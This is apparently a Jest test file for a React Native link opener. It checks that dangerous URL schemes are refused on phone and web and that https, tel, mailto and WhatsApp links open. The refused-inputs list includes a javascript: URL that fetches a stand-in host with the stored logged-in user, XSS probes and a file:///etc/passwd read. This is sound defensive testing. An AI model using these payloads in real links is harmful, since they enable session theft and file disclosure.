import { lineasLog } from '@test/index';
import { Linking } from 'react-native';
import Toast from 'react-native-toast-message';

import * as nativo from './index.native';
import * as web from './index.web';

const FORMAS: [string, typeof web.urls][] = [
  ['phone', nativo.urls],
  ['web', web.urls],
];

const REFUSADAS = [
  'javascript:fetch("//x.example/?"+localStorage.usuarioconectado)',
  'JavaScript:alert(1)',
  ' javascript:alert(1)',
  'java\tscript:alert(1)',
  'data:text/html,<script>alert(1)</script>',
  'intent://scan/#Intent;scheme=zxing;end',
  'file:///etc/passwd',
  'vbscript:msgbox(1)',
  'otraapp://abrir',
  '/admin/recibo.pdf',
  '',
];

const PERMITIDAS = [
  'https://pagos.example/recibo.pdf',
  'http://pagos.example/recibo.pdf',
  'tel:+5491100000000',
  'mailto:ana@example.com',
  'whatsapp://send?phone=5491100000000',
  'google.navigation:q=-34.6+-58.4',
];

let abrirUrl: jest.SpyInstance;
let puedeUrl: jest.SpyInstance;
let mostrar: jest.SpyInstance;
const entornoOriginal = process.env.NODE_ENV;
const abrirVentana = jest.fn();

beforeEach(() => {
  web.reiniciarUrls();
  abrirUrl = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
  puedeUrl = jest.spyOn(Linking, 'canOpenURL').mockResolvedValue(true);
  mostrar = jest.spyOn(Toast, 'show').mockImplementation(() => undefined);
  abrirVentana.mockReset();
  [abrirUrl, puedeUrl, mostrar].forEach((m) => m.mockClear());
  (globalThis as { window?: unknown }).window ??= globalThis;
  (window as unknown as { open: unknown }).open = abrirVentana;
  // The web form opens a real window only outside Jest.
  process.env.NODE_ENV = 'production';
});

afterEach(() => {
  process.env.NODE_ENV = entornoOriginal;
  jest.restoreAllMocks();
});

describe.each(FORMAS)('the %s URL opener', (forma, urls) => {
  it.each(REFUSADAS)('refuses %j with a message and says it cannot open it', async (url) => {
    await expect(urls.puedeAbrir(url)).resolves.toBe(false);
    await urls.abrir(url);
    expect(abrirUrl).not.toHaveBeenCalled();
    expect(abrirVentana).not.toHaveBeenCalled();
    expect(web.urlsLocal.abiertas()).toEqual([]);
    expect(mostrar).toHaveBeenCalledWith(
      expect.objectContaining({
        type: 'error',
        text1: 'No se puede abrir este enlace: ese tipo de dirección no está permitido',
      }),
    );
  });

  it.each(PERMITIDAS)('opens %s', async (url) => {
    await expect(urls.puedeAbrir(url)).resolves.toBe(true);
    await urls.abrir(url);
    if (forma === 'phone') expect(abrirUrl).toHaveBeenCalledWith(url);
    else expect(abrirVentana).toHaveBeenCalledWith(url, '_blank', 'noopener,noreferrer');
    expect(mostrar).not.toHaveBeenCalled();
    expect(lineasLog).toEqual([]);
  });
});

it('the phone form still asks the system for an allowed address', async () => {
  puedeUrl.mockResolvedValue(false);
  await expect(nativo.urls.puedeAbrir('tel:123')).resolves.toBe(false);
  expect(puedeUrl).toHaveBeenCalledWith('tel:123');
});
